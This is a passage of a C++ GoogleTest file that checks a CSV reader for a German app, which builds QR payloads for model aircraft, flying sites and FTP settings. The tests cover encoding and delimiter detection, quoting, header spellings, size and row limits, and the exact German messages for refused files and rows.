/*
 * Exercises LeseTabelle, which turns the raw bytes of a CSV file into a TTabelle, and
 * LeseTabellenZellen, which does the same for a grid of cell strings. It also covers the helpers
 * that name encodings, delimiters and rows, spot damaged cells, and write rows back from codes.
 * Most tests are arrays of cases run in a loop under SCOPED_TRACE; each checks Lesbar, the
 * detected encoding and delimiter, the rows kept with their payloads, and the exact German problem
 * texts with their row and column. A file refused as a whole leaves one problem and no rows. A
 * refused row adds its problem while the other rows go on, and a problem marked Hinweis still lets
 * its row through.
 */
#include "Tabelle.h"
#include "Komposition.h"
#include "TabellenSchaden.h"
#include "Utf16Helpers.h"

#include <gtest/gtest.h>

#include <cstring>
#include <functional>
#include <string>
#include <utility>
#include <vector>

namespace {

// Fixed date handed to the reader and to the payload builders alike, so an FTP code built inside a
// test equals the one the reader builds for the same row.
const TDatum Heute{2026, 5, 17};

TTabelle Gelesen(const std::string& bytes) {
    return LeseTabelle(bytes, Heute, u',');
}

// The bytes of a literal, NULs included.
template <std::size_t N> std::string Roh(const char (&literal)[N]) {
    // N counts the literal's terminating NUL, so N - 1 keeps every byte before it, embedded NULs
    // included; building from a plain char pointer would stop at the first NUL.
    return std::string(literal, N - 1);
}

// Renders UTF-16 text readably in failure output; gtest evaluates a message streamed after an
// expectation only when that expectation fails.
std::string Shown(const std::u16string& text) {
    return testing::PrintToString(text);
}

// Collects the problem texts in the reader's order, so one vector comparison checks both the
// messages and their sequence.
std::vector<std::u16string> Texte(const TTabelle& tabelle) {
    std::vector<std::u16string> texte;
    for (const TTabellenProblem& problem : tabelle.Probleme)
        texte.push_back(problem.Text);
    return texte;
}

// Excel's "Unicode-Text": UTF-16 little endian with its mark.
std::string Utf16Datei(std::u16string_view text) {
    // Mark FF FE, then each code unit low byte first; units are written as they stand, so a
    // character outside the BMP would go out as its two surrogate units.
    std::string bytes = "\xFF\xFE";
    for (const char16_t unit : text) {
        bytes += static_cast<char>(unit & 0xFF);
        bytes += static_cast<char>(unit >> 8);
    }
    return bytes;
}

// The nine model headings; it ends in CRLF, so tests that need a tenth heading cut off the last
// two bytes before appending.
constexpr const char* ModellKopf = "Bezeichnung;Modell Typen;Motor Typen;Gewichtsklasse;Frequenz;"
                                   "Kanal;Pilotenname;Schulungsnachweis;Einzelflugerfassung\r\n";
// The nine server headings with two site columns; in its rows the sixth value is Verzeichnis and
// the seventh Gastzugang.
constexpr const char* FtpKopf =
    "Modus;Server;Benutzer;Passwort;Port;Verzeichnis;Gastzugang;Bezeichnung;Ort\r\n";

// ---- Encodings ----

struct KodierungFall {
    const char* Name;
    std::string Bytes;
    TTabellenKodierung Kodierung;
    // Delimiter the reader must detect for the case: semicolon, comma or tab.
    char16_t Trennzeichen;
};

// Each case holds the same one-row site table; only encoding, line ends and delimiter change, and
// every case must decode the same two fields without a problem.
TEST(TabelleKodierungTest, ReadsEachEncodingOnce) {
    // The last case uses bare CR line ends with commas, so line-end and delimiter detection are
    // checked apart from the encoding.
    const KodierungFall faelle[] = {
        {"UTF-8", "Bezeichnung;Ort\nPlatz Süd;Görlitz\n", TTabellenKodierung::Utf8, u';'},
        {"UTF-8 mit BOM",
         "\xEF\xBB\xBF"
         "Bezeichnung;Ort\r\nPlatz Süd;Görlitz\r\n",
         TTabellenKodierung::Utf8Bom, u';'},
        {"UTF-16 (Unicode-Text)", Utf16Datei(u"Bezeichnung\tOrt\r\nPlatz Süd\tGörlitz\r\n"),
         TTabellenKodierung::Utf16Le, u'\t'},
        {"Windows-1252",
         "Bezeichnung;Ort\r\nPlatz S\xFC"
         "d;G\xF6rlitz\r\n",
         TTabellenKodierung::Windows1252, u';'},
        {"CR line ends and commas", "Bezeichnung,Ort\rPlatz Süd,Görlitz\r",
         TTabellenKodierung::Utf8, u','},
    };
    for (const KodierungFall& fall : faelle) {
        // SCOPED_TRACE attaches the case name to any failure reported inside the loop body.
        SCOPED_TRACE(fall.Name);
        const TTabelle tabelle = Gelesen(fall.Bytes);
        EXPECT_TRUE(tabelle.Lesbar);
        EXPECT_EQ(tabelle.Kodierung, fall.Kodierung);
        EXPECT_EQ(tabelle.Trennzeichen, fall.Trennzeichen);
        EXPECT_EQ(tabelle.Art, TPayloadArt::paGelaende);
        // ASSERT ends this iteration before Zeilen[0] is read when no row came through.
        ASSERT_EQ(tabelle.Zeilen.size(), 1u);
        EXPECT_EQ(tabelle.Zeilen[0].Gelaende.Ortsbezeichnung, u"Platz Süd");
        EXPECT_EQ(tabelle.Zeilen[0].Gelaende.OrtOrt, u"Görlitz");
        // The streamed message is evaluated only when the expectation fails, that is when Probleme
        // is not empty, so Probleme[0] is only indexed then.
        EXPECT_TRUE(tabelle.Probleme.empty()) << Shown(tabelle.Probleme[0].Text);
    }
}

// Bytes from 0x80 to 0x9F, where Windows-1252 differs from Latin-1, must map to their characters,
// while bytes from 0xA0 up pass as the same code points.
TEST(TabelleKodierungTest, Windows1252MapsItsMiddleRowAndPassesLatin1) {
    const TTabelle tabelle =
        Gelesen("Bezeichnung;Zusatz\r\n\x80 \x84\x93\x94 \xDF\xE9;\x96\x9F\r\n");
    EXPECT_EQ(tabelle.Kodierung, TTabellenKodierung::Windows1252);
    ASSERT_EQ(tabelle.Zeilen.size(), 1u);
    EXPECT_EQ(tabelle.Zeilen[0].Gelaende.Ortsbezeichnung, u"€ „“” ßé");
    EXPECT_EQ(tabelle.Zeilen[0].Zusatz, u"–Ÿ");
}

// ---- Files refused as a whole ----

struct DateiFall {
    const char* Name;
    std::string Bytes;
    int32_t Zeile;
    std::u16string Text;
};

// Every case must leave Lesbar false, no rows, Datenzeilen 0 and exactly one problem; its row is 0
// for a fault of the whole file and 1 for a fault of the header.
TEST(TabelleDateiTest, RefusesTheFileWithOneMessage) {
    const std::u16string binaer =
        u"Die Datei ist keine Tabelle: sie enthält Binärdaten (Steuerzeichen).";
    const std::u16string leer = u"Die Datei ist leer.";
    const std::u16string keinKopf =
        u"Zeile 1: Keine Kopfzeile: die erste Zeile muss die Spalten benennen, z. B. "
        u"„Bezeichnung“, „Modell Typen“ oder „Server“.";
    const std::u16string nurKopf = u"Die Tabelle hat eine Kopfzeile, aber keine Datenzeilen.";
    // Bezeichnung plus 64 times ';Ort' makes 65 headings, one over the limit; although Ort
    // repeats, only the column-count message comes out.
    std::string vieleSpalten = "Bezeichnung";
    for (int i = 0; i < 64; ++i)
        vieleSpalten += ";Ort";
    // Notable pairs: one NUL byte means binary data, while NULs at every second byte are read as
    // UTF-16 without a mark; a UTF-8 mark followed by invalid UTF-8 is refused instead of being
    // read as Windows-1252; a blank row before the header is skipped; a heading of the other kind
    // is ignored, so a header left with nothing to fill has no data rows.
    const DateiFall faelle[] = {
        {"empty", "", 0, leer},
        {"mark only", "\xEF\xBB\xBF", 0, leer},
        {"blank rows only", ";;;\r\n\r\n;\r\n", 0, leer},
        {"sep line only", "sep=;\r\n", 0, leer},
        {"undefined Windows-1252 byte", "Bezeichnung;Ort\r\nPlatz;G\xF6rlitz\x81\r\n", 0,
         u"Die Datei ist weder UTF-8 noch Windows-1252: sie enthält ein Byte, das Windows-1252 "
         u"nicht belegt. Bitte als „CSV UTF-8“ speichern."},
        {"NUL byte", Roh("Bezeichnung\r\nPlatz\0\r\n"), 0, binaer},
        {"UTF-16 without its mark: read, but no header", Roh("B\0e\0z\0"), 1, keinKopf},
        {"control characters", "\x01\x02\x03PNG\x1A\x1B Bezeichnung", 0, binaer},
        {"UTF-16 big endian: read, but no header", Roh("\xFE\xFF\0B"), 1, keinKopf},
        {"UTF-16 of odd length",
         Roh("\xFF\xFE"
             "B\0e"),
         0, u"Die Datei ist als UTF-16 gekennzeichnet, aber kein gültiges UTF-16."},
        {"UTF-16 lone surrogate",
         Roh("\xFF\xFE"
             "B\0\x00\xD8"),
         0, u"Die Datei ist als UTF-16 gekennzeichnet, aber kein gültiges UTF-16."},
        {"UTF-8 mark, Windows-1252 bytes",
         "\xEF\xBB\xBF"
         "Bezeichnung\r\nG\xF6rlitz\r\n",
         0,
         u"Die Datei ist als UTF-8 gekennzeichnet, enthält aber Bytes, die kein gültiges UTF-8 "
         u"sind."},
        {"unreadable sep line", "sep=|\r\nBezeichnung|Ort\r\n", 0,
         u"Die erste Zeile nennt das Trennzeichen „|“; lesbar sind Semikolon, Komma und "
         u"Tabulator."},
        {"no header", "Flugplatz Nord;Dresden\r\nFlugplatz Süd;Pirna\r\n", 1, keinKopf},
        {"only extra columns", "Telefon;Mitgliedsnummer\r\n0351;17\r\n", 1, keinKopf},
        {"a model column in a site table, after a blank row: ignored",
         "\r\nBezeichnung;Ort;Kanal\r\n", 0, nurKopf},
        {"a site column in a model table: ignored",
         "Pilotenname;Modell Typen;Motor Typen;Straße\r\n", 0, nurKopf},
        {"column twice", "Bezeichnung;Ort;ORT\r\nPlatz;Pirna;Pirna\r\n", 1,
         u"Zeile 1, Spalte „ORT“: Die Spalte steht zweimal in der Kopfzeile."},
        {"model table without motor", "Pilotenname;Modell Typen\r\nMax;Segler\r\n", 1,
         u"Zeile 1, Spalte „Motor Typen“: Die Spalte fehlt; eine Tabelle für Flugmodelle braucht "
         u"sie."},
        {"server table without password", "Server;Benutzer;Bezeichnung\r\nh;u;P\r\n", 1,
         u"Zeile 1, Spalte „Passwort“: Die Spalte fehlt; eine Tabelle für FTP mit Gelände "
         u"braucht sie."},
        {"site table without name", "Ort;Plz\r\nPirna;01796\r\n", 1,
         u"Zeile 1, Spalte „Bezeichnung“: Die Spalte fehlt; eine Tabelle für Gelände braucht "
         u"sie."},
        {"header only",
         "\xEF\xBB\xBF"
         "Bezeichnung;Ort;;\r\n;;;\r\n",
         0, nurKopf},
        {"line break in the header", "\"Bezeich\nnung\";Ort\r\nPlatz;Pirna\r\n", 1,
         u"Zeile 1: Die Kopfzeile enthält einen Zeilenumbruch in Anführungszeichen."},
        {"too many columns", vieleSpalten, 1, u"Zeile 1: Die Kopfzeile hat mehr als 64 Spalten."},
    };
    for (const DateiFall& fall : faelle) {
        SCOPED_TRACE(fall.Name);
        const TTabelle tabelle = Gelesen(fall.Bytes);
        EXPECT_FALSE(tabelle.Lesbar);
        EXPECT_TRUE(tabelle.Zeilen.empty());
        EXPECT_EQ(tabelle.Datenzeilen, 0);
        ASSERT_EQ(tabelle.Probleme.size(), 1u);
        // Zeile separates the two kinds of refusal: 0 for the file cases, 1 for the cases that
        // blame the header.
        EXPECT_EQ(tabelle.Probleme[0].Zeile, fall.Zeile);
        EXPECT_EQ(tabelle.Probleme[0].Text, fall.Text) << Shown(tabelle.Probleme[0].Text);
    }
}

TEST(TabelleDateiTest, TakesExactlyTheLargestFileAndRefusesOneByteMore) {
    // The header line 'Bezeichnung;Zusatz' with CRLF is 20 bytes and 'Platz;' is 6 more, so after
    // the resize Zusatz holds MaxTabellenBytes - 26 'z' bytes.
    std::string datei = "Bezeichnung;Zusatz\r\nPlatz;";
    datei.resize(MaxTabellenBytes, 'z');
    // A file of exactly MaxTabellenBytes is still read in full.
    const TTabelle groesste = Gelesen(datei);
    EXPECT_TRUE(groesste.Lesbar);
    ASSERT_EQ(groesste.Zeilen.size(), 1u);
    EXPECT_EQ(groesste.Zeilen[0].Zusatz.size(), MaxTabellenBytes - 26);

    // One byte past the limit refuses the whole file with that single size message.
    datei += 'z';
    const TTabelle zuGross = Gelesen(datei);
    EXPECT_FALSE(zuGross.Lesbar);
    EXPECT_EQ(Texte(zuGross), std::vector<std::u16string>{u"Die Datei ist größer als 10 MB."});
}

TEST(TabelleDateiTest, TakesExactlyTheMostRowsAndRefusesOneMore) {
    // The sep line is not a row, so the header is row 1 and the last of the MaxTabellenZeilen data
    // rows is row MaxTabellenZeilen + 1.
    std::string datei = "sep=;\r\nBezeichnung\r\n";
    for (int32_t i = 0; i < MaxTabellenZeilen; ++i)
        datei += "Platz\r\n";
    const TTabelle meiste = Gelesen(datei);
    EXPECT_TRUE(meiste.Lesbar);
    EXPECT_EQ(meiste.Datenzeilen, MaxTabellenZeilen);
    EXPECT_EQ(meiste.Zeilen.size(), static_cast<std::size_t>(MaxTabellenZeilen));
    EXPECT_EQ(meiste.Zeilen.back().Zeile, MaxTabellenZeilen + 1);

    datei += "\r\n;;\r\nPlatz\r\n"; // blank rows are no data rows, but they are rows
    // The empty line and ';;' become rows MaxTabellenZeilen + 2 and + 3, so the extra Platz is row
    // + 4; the message shows 10004, and 10005 for LibreOffice because of the sep line.
    const TTabelle zuViele = Gelesen(datei);
    EXPECT_FALSE(zuViele.Lesbar);
    // Past the limit no row is kept at all, not even the rows before it.
    EXPECT_TRUE(zuViele.Zeilen.empty());
    ASSERT_EQ(zuViele.Probleme.size(), 1u);
    EXPECT_EQ(zuViele.Probleme[0].Zeile, MaxTabellenZeilen + 4);
    EXPECT_EQ(zuViele.Probleme[0].Text,
              u"Zeile 10004 (in LibreOffice 10005): Die Tabelle hat mehr als 10000 "
              u"Datenzeilen; bitte auf mehrere Dateien aufteilen.");
}

// ---- Delimiters, quotes, rows ----

struct SatzFall {
    const char* Name;
    std::string Bytes;
    char16_t Trennzeichen;
    std::u16string Bezeichnung;
    std::u16string Ort;
    // Expected row of the data row, counting the header as 1, skipping the sep line and counting
    // blank rows.
    int32_t Zeile;
};

// Each case must yield one data row with the given Bezeichnung and Ort, its expected row number
// and no problem.
TEST(TabelleSatzTest, SplitsFieldsAsSpreadsheetsWriteThem) {
    // A sep line wins even where tabs outnumber semicolons; a single column defaults to semicolon;
    // doubled quotes in a quoted field become one; a quote inside an unquoted field is kept; text
    // after a closing quote is appended; blanks around a value stay; an empty spacer column under
    // no heading is allowed.
    const SatzFall faelle[] = {
        {"semicolon", "Bezeichnung;Ort\r\nPlatz, Nord;Pirna\r\n", u';', u"Platz, Nord", u"Pirna",
         2},
        {"comma", "Bezeichnung,Ort\r\n\"Platz, Nord\",Pirna\r\n", u',', u"Platz, Nord", u"Pirna",
         2},
        {"tab", "Bezeichnung\tOrt\nPlatz, Nord\tPirna\n", u'\t', u"Platz, Nord", u"Pirna", 2},
        {"sep line, not a row", "sep=,\r\nBezeichnung,Ort\r\nPlatz,Pirna\r\n", u',', u"Platz",
         u"Pirna", 2},
        {"sep line beats the count", "SEP=;\r\nBezeichnung;Ort\t\t\r\nPlatz;Pirna\r\n", u';',
         u"Platz", u"Pirna", 2},
        {"one column: semicolon", "Bezeichnung\r\nPlatz, Nord\r\n", u';', u"Platz, Nord", u"", 2},
        {"quoted delimiter and doubled quotes",
         "Bezeichnung,Ort\r\n\"Der \"\"Adler\"\", Horst\",\"Pirna\"\r\n", u',',
         u"Der \"Adler\", Horst", u"Pirna", 2},
        {"quote inside an unquoted field", "Bezeichnung;Ort\r\nDer \"Adler\";Pirna\r\n", u';',
         u"Der \"Adler\"", u"Pirna", 2},
        {"text after the closing quote", "Bezeichnung;Ort\r\n\"Platz\" Nord;Pirna\r\n", u';',
         u"Platz Nord", u"Pirna", 2},
        {"CR line ends, blank rows counted", "Bezeichnung;Ort\r\r;;\rPlatz;Pirna\r", u';', u"Platz",
         u"Pirna", 4},
        {"empty trailing columns and rows", "Bezeichnung;Ort;;;\r\nPlatz;Pirna;;;\r\n;;;;\r\n\r\n",
         u';', u"Platz", u"Pirna", 2},
        {"blank before, no line end at the end", "Bezeichnung;Ort\n\n  Platz ;Pirna", u';',
         u"  Platz ", u"Pirna", 3},
        {"spacer column without heading", "Bezeichnung;;Ort\r\nPlatz;;Pirna\r\n", u';', u"Platz",
         u"Pirna", 2},
    };
    for (const SatzFall& fall : faelle) {
        SCOPED_TRACE(fall.Name);
        const TTabelle tabelle = Gelesen(fall.Bytes);
        EXPECT_TRUE(tabelle.Lesbar);
        EXPECT_EQ(tabelle.Trennzeichen, fall.Trennzeichen);
        // Datenzeilen stays 1 in every case: blank rows, rows of only delimiters and the sep line
        // are not counted.
        EXPECT_EQ(tabelle.Datenzeilen, 1);
        ASSERT_EQ(tabelle.Zeilen.size(), 1u)
            << (tabelle.Probleme.empty() ? std::string() : Shown(tabelle.Probleme[0].Text));
        EXPECT_EQ(tabelle.Zeilen[0].Gelaende.Ortsbezeichnung, fall.Bezeichnung);
        EXPECT_EQ(tabelle.Zeilen[0].Gelaende.OrtOrt, fall.Ort);
        EXPECT_EQ(tabelle.Zeilen[0].Zeile, fall.Zeile);
        EXPECT_TRUE(tabelle.Probleme.empty());
    }
}

TEST(TabelleSatzTest, AQuotedLineBreakIsItsRowsProblemAndOneRowLikeInTheSpreadsheet) {
    // Row 2's quoted field spans two physical lines yet stays one row, so Süd is row 3; row 4
    // lacks its name and row 5 opens a quote the file never closes.
    const TTabelle tabelle = Gelesen("sep=;\r\n"
                                     "Bezeichnung;Ort;Zusatz\r\n"
                                     "Nord;Pirna;\"zwei\r\nZeilen\"\r\n"
                                     "Süd;Pirna;\r\n"
                                     ";Pirna;\r\n"
                                     "West;\"Pirna\n");
    EXPECT_TRUE(tabelle.Lesbar);
    // All four rows count as data rows, even the three refused ones, while only Süd is kept.
    EXPECT_EQ(tabelle.Datenzeilen, 4);
    ASSERT_EQ(tabelle.Zeilen.size(), 1u);
    EXPECT_EQ(tabelle.Zeilen[0].Gelaende.Ortsbezeichnung, u"Süd");
    EXPECT_EQ(tabelle.Zeilen[0].Zeile, 3);
    const std::vector<std::u16string> erwartet = {
        u"Zeile 2 (in LibreOffice 3), Spalte „Zusatz“: Ein Zeilenumbruch im Feld ist nicht "
        u"erlaubt.",
        u"Zeile 4 (in LibreOffice 5), Spalte „Bezeichnung“: Keine Geländebezeichnung gewählt!",
        u"Zeile 5 (in LibreOffice 6): Ein Anführungszeichen wird bis zum Ende der Datei nicht "
        u"geschlossen.",
    };
    EXPECT_EQ(Texte(tabelle), erwartet);
    // A problem tied to a cell names its column; the unclosed quote belongs to the row as a whole
    // and leaves Spalte empty.
    EXPECT_EQ(tabelle.Probleme[0].Spalte, u"Zusatz");
    EXPECT_EQ(tabelle.Probleme[2].Spalte, u"");
}

// ---- Headings ----

TEST(TabelleKopfTest, MatchesHeadingsWhateverTheSpelling) {
    // The spellings differ in case, surrounding blanks, ß against ss or capital ẞ, hyphens,
    // underscores, dots and a trailing colon, plus synonyms such as Postleitzahl, Breitengrad and
    // Längengrad; each must give the payload built from the record below.
    const char* const koepfe[] = {
        "Bezeichnung;Straße;Plz;Ort;Latitude;Longitude",
        "BEZEICHNUNG;STRASSE;PLZ;ORT;LATITUDE;LONGITUDE",
        " bezeichnung ; strasse ; plz ; ort ; latitude ; longitude ",
        "Orts-Bezeichnung;Stra_sse;Postleitzahl;Ort:;Breitengrad;Längengrad",
        "Gelände Bezeichnung;STRAẞE;P.L.Z.;Ort;Breiten-Grad;Laengengrad",
    };
    // The record the row must stand for, built with the same ',' decimal mark Gelesen passes, so
    // the payload strings compare directly.
    TGelaendeFelder gelaende;
    gelaende.Ortsbezeichnung = u"Platz";
    gelaende.OrtStrasse = u"Weg 1";
    gelaende.OrtPlz = u"01067";
    gelaende.OrtOrt = u"Dresden";
    // Latitude written with ',' and longitude with '.', so both marks are taken in a coordinate.
    gelaende.Latitude = u"51,05";
    gelaende.Longitude = u"13.73";
    const std::u16string payload = MakeGelaendeQrText(gelaende, u',').Text;
    for (const char* kopf : koepfe) {
        SCOPED_TRACE(kopf);
        const TTabelle tabelle =
            Gelesen(std::string(kopf) + "\r\nPlatz;Weg 1;01067;Dresden;51,05;13.73\r\n");
        ASSERT_EQ(tabelle.Zeilen.size(), 1u);
        EXPECT_EQ(tabelle.Zeilen[0].Payload, payload);
    }
}

// ---- Each kind, built as the window builds it ----

struct ArtFall {
    const char* Name;
    std::string Bytes;
    TPayloadArt Art;
    std::function<void(TTabellenZeile&)> Erwartet; // fills the record the row must give
};

// Builds the expected payload with the builder the window uses for each kind; paModell breaks out
// of the switch, so it, and any value outside the three cases, reaches the model builder.
std::u16string BuilderPayload(TPayloadArt art, const TTabellenZeile& zeile) {
    switch (art) {
    case TPayloadArt::paFtp:
        return MakeFtpQrText(zeile.Ftp, zeile.Gelaende, Heute, u',').Text;
    case TPayloadArt::paGelaende:
        return MakeGelaendeQrText(zeile.Gelaende, u',').Text;
    case TPayloadArt::paModell:
        break;
    }
    return MakeModellQrText(zeile.Modell).Text;
}

TEST(TabelleArtTest, EachKindGivesTheBuildersPayloadForTheSameRecord) {
    // The lambdas set what the row must yield and leave every other field as in a fresh
    // TTabellenZeile; the first case cuts the CRLF off ModellKopf to append a tenth heading,
    // Zusatz.
    const ArtFall faelle[] = {
        {"model, every column",
         std::string(ModellKopf, std::strlen(ModellKopf) - 2) +
             ";Zusatz\r\n"
             "Easy Glider;Segler, multikopter ;ELEKTRISCH,Turbine;bis "
             "25kg;2,4GHz;5;Max Muster;x;WAHR;Halle 2\r\n",
         TPayloadArt::paModell,
         [](TTabellenZeile& z) {
             // Drop-down text is matched regardless of case and surrounding blanks, so 'Segler,
             // multikopter ' and 'ELEKTRISCH,Turbine' each give a two-entry set; 'x' and 'WAHR'
             // tick the two boxes.
             z.Modell.ModellBezeichnung = u"Easy Glider";
             z.Modell.ModellTypen = TFlugModellTypen(0b1010);
             z.Modell.MotorTypen = TModellMotorTypen(0b1010);
             z.Modell.Gewichtsklasse = 3;
             z.Modell.Frequenz = 0;
             z.Modell.Kanal = u"5";
             z.Modell.Pilotenname = u"Max Muster";
             z.Modell.SchulungsnachweisVorhanden = true;
             z.Modell.Einzelflugerfassung = true;
             z.Zusatz = u"Halle 2";
         }},
        {"model, required columns only: the window's starting choices",
         "Motor Typen;Modell Typen\r\nOhne;Ballon\r\n", TPayloadArt::paModell,
         [](TTabellenZeile& z) {
             // With only the two required columns, weight class and frequency take the values the
             // window starts with.
             z.Modell.ModellTypen = TFlugModellTypen(0b100000);
             z.Modell.MotorTypen = TModellMotorTypen(0b1);
             z.Modell.Gewichtsklasse = 2;
             z.Modell.Frequenz = 0;
         }},
        {"model, other drop-down spellings and unticked boxes",
         std::string(ModellKopf) + "F;Rakete;Raketenantrieb;BIS 150 KG;868mhz;;P;FALSCH;nein\r\n",
         TPayloadArt::paModell,
         [](TTabellenZeile& z) {
             // Built, not assigned from a literal: MinGW's g++ 12 at -O3 warns falsely
             // (-Wrestrict) on assigning a one-character literal here.
             z.Modell.ModellBezeichnung = std::u16string(u"F");
             // Other spellings: 'BIS 150 KG' with blanks and capitals, '868mhz' in lower case, and
             // 'FALSCH' and 'nein' as unticked boxes.
             z.Modell.ModellTypen = TFlugModellTypen(0b10000000);
             z.Modell.MotorTypen = TModellMotorTypen(0b10000);
             z.Modell.Gewichtsklasse = 4;
             z.Modell.Frequenz = 3;
             z.Modell.Pilotenname = u"P";
         }},
        {"site",
         "Bezeichnung;Straße;Plz;Ort;Latitude;Longitude;Zusatz\r\n"
         " Am Windberg ;Feldweg 3;1067;Dresden;51,0504;13.7372;Tor 2\r\n",
         TPayloadArt::paGelaende,
         [](TTabellenZeile& z) {
             // The blanks around the name are kept as typed, and the record holds the coordinates
             // as the strings found in the cells.
             z.Gelaende = {u" Am Windberg ", u"Feldweg 3", u"1067",
                           u"Dresden",       u"51,0504",   u"13.7372"};
             z.Zusatz = u"Tor 2";
         }},
        {"server with guest access",
         std::string(FtpKopf) + "FTPS;ftp.kvex.de;gast;pw;990;/log;ja;Windberg;Dresden\r\n",
         TPayloadArt::paFtp,
         [](TTabellenZeile& z) {
             // The last two fields are the guest flag, set here by 'ja', and the FTPS mode, set by
             // the Modus column.
             z.Ftp = {u"ftp.kvex.de", u"gast", u"pw", u"990", u"/log", true, true};
             z.Gelaende.Ortsbezeichnung = u"Windberg";
             z.Gelaende.OrtOrt = u"Dresden";
         }},
        {"server, the window's labels, no site, default port and directory",
         "SFTP Server;SFTP Benutzer;SFTP Passwort\r\nh;u;p\r\n", TPayloadArt::paFtp,
         [](TTabellenZeile& z) { z.Ftp = {u"h", u"u", u"p", u"22", u"/", false, false}; }},
        {"server in FTPS mode without a port column: the FTPS port",
         "ftp_modus;Server;Benutzer;Passwort\r\nftps;h;u;p\r\n", TPayloadArt::paFtp,
         [](TTabellenZeile& z) { z.Ftp = {u"h", u"u", u"p", u"21", u"/", false, true}; }},
        {"server as Excel's Unicode-Text",
         Utf16Datei(u"Modus\tServer\tBenutzer\tPasswort\tGastzugang\tBezeichnung\tZusatz\r\n"
                    u"SFTP\tsftp.kvex.de\tklub\t\"p\"\"w\tx\"\tFALSCH\tHügel\t\"a; b\"\r\n"),
         TPayloadArt::paFtp,
         [](TTabellenZeile& z) {
             // Tab-delimited UTF-16: the quoted password keeps its doubled quote as one and its
             // tab, Zusatz may hold ';', and without Port and Verzeichnis columns SFTP gets 22 and
             // '/'.
             z.Ftp = {u"sftp.kvex.de", u"klub", u"p\"w\tx", u"22", u"/", false, false};
             z.Gelaende.Ortsbezeichnung = u"Hügel";
             z.Zusatz = u"a; b";
         }},
    };
    for (const ArtFall& fall : faelle) {
        SCOPED_TRACE(fall.Name);
        const TTabelle tabelle = Gelesen(fall.Bytes);
        EXPECT_TRUE(tabelle.Lesbar);
        EXPECT_EQ(tabelle.Art, fall.Art);
        ASSERT_EQ(tabelle.Zeilen.size(), 1u)
            << (tabelle.Probleme.empty() ? std::string() : Shown(tabelle.Probleme[0].Text));
        TTabellenZeile erwartet;
        // A fresh record filled by the case's lambda.
        fall.Erwartet(erwartet);
        const TTabellenZeile& zeile = tabelle.Zeilen[0];
        // The header is row 1, so the single data row is row 2 in every case.
        EXPECT_EQ(zeile.Zeile, 2);
        EXPECT_EQ(zeile.Zusatz, erwartet.Zusatz);
        // The payload must equal what the builder makes of the expected record.
        EXPECT_EQ(zeile.Payload, BuilderPayload(fall.Art, erwartet)) << Shown(zeile.Payload);
        EXPECT_FALSE(zeile.Payload.empty());
        // It must also equal what the builder makes of the row's own record, so the parsed fields
        // and the stored payload agree.
        EXPECT_EQ(zeile.Payload, BuilderPayload(fall.Art, zeile));
    }
}

// ---- Rows refused with the window's reasons ----

struct ZeilenFall {
    std::string Bytes;
    std::u16string Text; // the one problem, in row 2
};

TEST(TabelleZeileTest, RefusesARowForTheWindowsReasonsNamingRowAndColumn) {
    const std::string modell = ModellKopf;
    const std::string ftp = FtpKopf;
    const std::string gelaende = "Bezeichnung;Strasse;Ort;Zusatz\r\n";
    // Tail shared by the model-type messages, listing the types the reader accepts.
    const std::u16string typen =
        u"lesbar sind Motorflugzeug, Segler, Hubschrauber, Multikopter, Luftschiff, Ballon, "
        u"Gleitschirm, Rakete.";
    // Cases: an empty or blank-only drop-down (' , ' counts as none), ';' in a quoted text field,
    // text over the limit (50 for Pilotenname, 20 for Kanal), one unknown entry among several,
    // values outside each drop-down, a row longer than the header, a value under an empty heading
    // named by its column letter, and the FTP rules on Modus and required fields.
    const ZeilenFall faelle[] = {
        {modell + "G;;Elektrisch;;;;;;\r\n",
         u"Zeile 2, Spalte „Modell Typen“: Keine Modelldaten gewählt!"},
        {modell + "G;Segler; , ;;;;;;\r\n",
         u"Zeile 2, Spalte „Motor Typen“: Keine Modelldaten gewählt!"},
        {modell + "G;Segler;Ohne;;;\"5;6\";;;\r\n",
         u"Zeile 2, Spalte „Kanal“: Das Zeichen \";\" ist im Feld \"Kanal\" nicht erlaubt!"},
        {modell + "G;Segler;Ohne;;;;\"Max;M\";;\r\n",
         u"Zeile 2, Spalte „Pilotenname“: Das Zeichen \";\" ist im Feld \"Pilotenname\" nicht "
         u"erlaubt!"},
        {modell + "\"G;1\";Segler;Ohne;;;;;;\r\n",
         u"Zeile 2, Spalte „Bezeichnung“: Das Zeichen \";\" ist im Feld \"Bezeichnung\" nicht "
         u"erlaubt!"},
        {modell + "G;Segler;Ohne;;;;" + std::string(51, 'P') + ";;\r\n",
         u"Zeile 2, Spalte „Pilotenname“: Der Text hat 51 Zeichen, das Feld fasst höchstens 50."},
        {modell + "G;Segler;Ohne;;;" + std::string(21, 'K') + ";;;\r\n",
         u"Zeile 2, Spalte „Kanal“: Der Text hat 21 Zeichen, das Feld fasst höchstens 20."},
        {modell + "G;Segler, Segelr;Ohne;;;;;;\r\n",
         u"Zeile 2, Spalte „Modell Typen“: „Segelr“ ist kein Modelltyp; " + typen},
        {modell + "G;Segler;Diesel;;;;;;\r\n",
         u"Zeile 2, Spalte „Motor Typen“: „Diesel“ ist kein Motortyp; lesbar sind Ohne, "
         u"Elektrisch, Verbrenner, Turbine, Raketenantrieb."},
        {modell + "G;Segler;Ohne;bis 30kg;;;;;\r\n",
         u"Zeile 2, Spalte „Gewichtsklasse“: „bis 30kg“ ist keine Gewichtsklasse; lesbar sind "
         u"bis 250g, bis 2kg, bis 12kg, bis 25kg, bis 150kg."},
        {modell + "G;Segler;Ohne;;27MHz;;;;\r\n",
         u"Zeile 2, Spalte „Frequenz“: „27MHz“ ist keine Frequenz; lesbar sind 2.4GHz, 35MHz, "
         u"40MHz, 868MHz, 1.9GHz, 5.0GHz, 5.8GHz, Sonstige."},
        {modell + "G;Segler;Ohne;;;;;vielleicht;\r\n",
         u"Zeile 2, Spalte „Schulungsnachweis“: „vielleicht“ ist kein Wert für ein Häkchen; "
         u"lesbar sind ja/nein, x, 1/0, WAHR/FALSCH oder leer."},
        {modell + "G;Segler;Ohne;;;;;;;;zu viel\r\n",
         u"Zeile 2: Die Zeile hat mehr Werte als die Kopfzeile Spalten."},
        {gelaende + ";Weg;Pirna;\r\n",
         u"Zeile 2, Spalte „Bezeichnung“: Keine Geländebezeichnung gewählt!"},
        {gelaende + "P;\"Weg;1\";Pirna;\r\n",
         u"Zeile 2, Spalte „Strasse“: Das Zeichen \";\" ist im Feld \"Strasse\" nicht erlaubt!"},
        {gelaende + "P;\"Weg\x01\";Pirna;\r\n",
         u"Zeile 2, Spalte „Strasse“: Steuerzeichen sind im Feld nicht erlaubt."},
